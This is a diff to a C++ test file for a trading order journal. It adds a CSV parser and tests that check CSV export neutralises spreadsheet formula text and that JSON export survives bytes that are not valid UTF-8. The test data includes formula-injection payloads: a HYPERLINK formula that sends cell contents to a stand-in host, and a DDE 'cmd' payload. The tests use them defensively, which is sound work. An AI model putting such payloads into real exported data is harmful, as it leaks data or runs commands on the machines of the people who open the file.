@@ -27,7 +27,6 @@ namespace fs = std::filesystem;
 using testing::query_rows;
 using testing::Rows;
 
-
 void execute(const fs::path& path, const std::string& sql) {
     sqlite3* db = nullptr;
     ASSERT_EQ(sqlite3_open(path.c_str(), &db), SQLITE_OK);
@@ -136,8 +135,8 @@ TEST_F(ExecutionJournalTest, FillReachesTheSendThatCreatedItWithSignedSlippage) 
         j.log_orders("ACC", {filled("6", 10.0, 2)});
     });
     const Rows rows = query_rows(db(),
-                            "SELECT broker_order_id, fill_price, filled_quantity, round(slippage, 6), "
-                            "round(slippage_money, 6) FROM sends ORDER BY broker_order_id");
+                                 "SELECT broker_order_id, fill_price, filled_quantity, round(slippage, 6), "
+                                 "round(slippage_money, 6) FROM sends ORDER BY broker_order_id");
     EXPECT_EQ(rows, (Rows{{"1", "10.05", "2.0", "0.05", "0.1"},
                           {"2", "10.02", "2.0", "-0.02", "-0.04"},
                           {"3", "9.9", "2.0", "0.1", "0.2"},
@@ -146,8 +145,8 @@ TEST_F(ExecutionJournalTest, FillReachesTheSendThatCreatedItWithSignedSlippage) 
                           {"6", "10.0", "2.0", "NULL", "NULL"}}));
     // The send itself, as written.
     EXPECT_EQ(query_rows(db(),
-                    "SELECT sent_at, answered_at, source, broker, account, symbol, side, order_type, tif, "
-                    "quantity, price, bid, ask, last, outcome, answer FROM sends WHERE broker_order_id = '1'"),
+                         "SELECT sent_at, answered_at, source, broker, account, symbol, side, order_type, tif, "
+                         "quantity, price, bid, ask, last, outcome, answer FROM sends WHERE broker_order_id = '1'"),
               (Rows{{"1765800000000", "1765800000042", "Shift+!", "dxTrade", "ACC", "AAPL", "BUY", "LIMIT", "DAY",
                      "2.0", "10.0", "9.95", "10.0", "9.99", "ok", "{\"orderId\":1}"}}));
 }
@@ -279,6 +278,150 @@ TEST_F(ExecutionJournalTest, ExportQuotesCsvAndWritesValidJsonWithinTheRange) {
     EXPECT_EQ(std::count(orders.begin(), orders.end(), '\n'), 1);
 
     EXPECT_EQ(query_rows(db(), "PRAGMA user_version"), (Rows{{"0"}}));
+}
+
+// RFC 4180 lines back into cells: quoted fields may hold commas, quotes and line breaks.
+std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
+    std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
+    bool quoted = false;
+    for (std::size_t i = 0; i < text.size(); ++i) {
+        const char c = text[i];
+        if (quoted) {
+            if (c != '"') {
+                rows.back().back() += c;
+            } else if (i + 1 < text.size() && text[i + 1] == '"') {
+                rows.back().back() += '"';
+                ++i;
+            } else {
+                quoted = false;
+            }
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == ',') {
+            rows.back().emplace_back();
+        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
+            ++i;
+            rows.emplace_back(1);
+        } else {
+            rows.back().back() += c;
+        }
+    }
+    if (rows.back() == std::vector<std::string>(1)) rows.pop_back();
+    return rows;
+}
+
+// A spreadsheet runs a cell starting with = + - @ tab or CR as a formula: such text (a symbol or
+// a broker's answer is outside input) is exported with a leading apostrophe; numbers, negative
+// ones included, stay numbers.
+TEST_F(ExecutionJournalTest, CsvExportNeutralisesFormulaTextAndKeepsNegativeNumbers) {
+    struct Case {
+        std::string text;
+        std::string cell;  // as a spreadsheet's CSV reader sees it
+    };
+    const std::vector<Case> cases = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"AAPL", "AAPL"},
+        {"BRK=B", "BRK=B"},
+        {"", ""},
+    };
+    write_journal(db(), [&](OrderJournal& j) {
+        int id = 0;
+        for (const Case& c : cases) {
+            // A sell filled 0.02 above the bid: slippage -0.02, better for the trader.
+            SendRecord r = send(std::to_string(++id), "SELL", 10.00, 10.05);
+            r.symbol = c.text;
+            r.answer = c.text;
+            r.bid = -0.5;  // a spread product's quote may be negative
+            j.log_send(r);
+            Order o = filled(std::to_string(id), -0.48, -2);
+            o.instrument = c.text;
+            j.log_orders("ACC", {o});
+        }
+    });
+    const auto reader = JournalReader::open(db());
+    ASSERT_TRUE(reader.has_value()) << reader.error();
+
+    const auto sends = parse_csv(export_text(*reader, JournalTable::Sends, ExportFormat::Csv));
+    ASSERT_EQ(sends.size(), cases.size() + 1);
+    const auto& head = sends[0];
+    const auto column = [&](const char* name) {
+        return static_cast<std::size_t>(std::find(head.begin(), head.end(), name) - head.begin());
+    };
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        SCOPED_TRACE(cases[i].text);
+        const auto& row = sends[i + 1];
+        ASSERT_EQ(row.size(), head.size());
+        EXPECT_EQ(row[column("symbol")], cases[i].cell);
+        EXPECT_EQ(row[column("answer")], cases[i].cell);
+        EXPECT_EQ(row[column("bid")], "-0.5");
+        EXPECT_EQ(row[column("fill_price")], "-0.48");
+        EXPECT_EQ(row[column("slippage")], "-0.02");
+        EXPECT_EQ(row[column("slippage_money")], "-0.04");
+    }
+    const auto orders = parse_csv(export_text(*reader, JournalTable::Orders, ExportFormat::Csv));
+    ASSERT_EQ(orders.size(), cases.size() + 1);
+    const auto& order_head = orders[0];
+    const auto instrument = std::find(order_head.begin(), order_head.end(), "instrument") - order_head.begin();
+    const auto filled_quantity =
+        std::find(order_head.begin(), order_head.end(), "filled_quantity") - order_head.begin();
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        EXPECT_EQ(orders[i + 1][static_cast<std::size_t>(instrument)], cases[i].cell) << cases[i].text;
+        EXPECT_EQ(orders[i + 1][static_cast<std::size_t>(filled_quantity)], "-2.0") << cases[i].text;
+    }
+    // JSON is for programs: the text goes out as it was.
+    const auto json = nlohmann::json::parse(export_text(*reader, JournalTable::Sends, ExportFormat::Json));
+    EXPECT_EQ(json[0]["symbol"], cases[0].text);
+
+    for (const Case& c : cases) EXPECT_EQ(parse_csv(csv_text_field(c.text) + "\r\n").at(0).at(0), c.cell) << c.text;
+}
+
+// Stored text is not always UTF-8 (a broker's answer in another encoding, a file edited by hand):
+// the JSON export replaces each byte that is not part of a UTF-8 character with U+FFFD and
+// always parses; well-formed characters pass unchanged.
+TEST_F(ExecutionJournalTest, JsonExportOfTextThatIsNotUtf8StillParses) {
+    struct Case {
+        std::string stored;
+        std::string exported;
+    };
+    const std::string bad = "\xef\xbf\xbd";  // U+FFFD
+    const std::vector<Case> cases = {
+        {"caf\xc3\xa9 \xe2\x82\xac \xf0\x9f\x98\x80", "caf\xc3\xa9 \xe2\x82\xac \xf0\x9f\x98\x80"},
+        {"Latin-1 caf\xe9!", "Latin-1 caf" + bad + "!"},
+        {"\xff\xfe", bad + bad},
+        {"cut \xc3", "cut " + bad},
+        {"cut \xe2\x82", "cut " + bad + bad},
+        {"overlong \xc0\xaf \xe0\x80\xaf", "overlong " + bad + bad + " " + bad + bad + bad},
+        {"surrogate \xed\xa0\x80", "surrogate " + bad + bad + bad},
+        {"beyond \xf4\x90\x80\x80", "beyond " + bad + bad + bad + bad},
+        {"stray \x80 \"q\" \\ \x01", "stray " + bad + " \"q\" \\ \x01"},
+    };
+    write_journal(db(), [&](OrderJournal& j) {
+        int id = 0;
+        for (const Case& c : cases) {
+            SendRecord r = send(std::to_string(++id), "BUY", 9.95, 10.0);
+            r.answer = c.stored;
+            r.symbol = c.stored;
+            j.log_send(r);
+            Order o = filled(std::to_string(id), 10.0, 1);
+            o.instrument = c.stored;
+            j.log_orders("ACC", {o});
+        }
+    });
+    const auto reader = JournalReader::open(db());
+    ASSERT_TRUE(reader.has_value()) << reader.error();
+    for (const JournalTable table : {JournalTable::Sends, JournalTable::Orders}) {
+        const std::string text = export_text(*reader, table, ExportFormat::Json);
+        const auto json = nlohmann::json::parse(text, nullptr, false);
+        ASSERT_FALSE(json.is_discarded()) << text;
+        ASSERT_EQ(json.size(), cases.size());
+        const char* field = table == JournalTable::Sends ? "answer" : "instrument";
+        for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(json[i][field], cases[i].exported) << i;
+    }
 }
 
 TEST(LocalDates, ParsedStrictlyAndDaysFollowTheCalendar) {
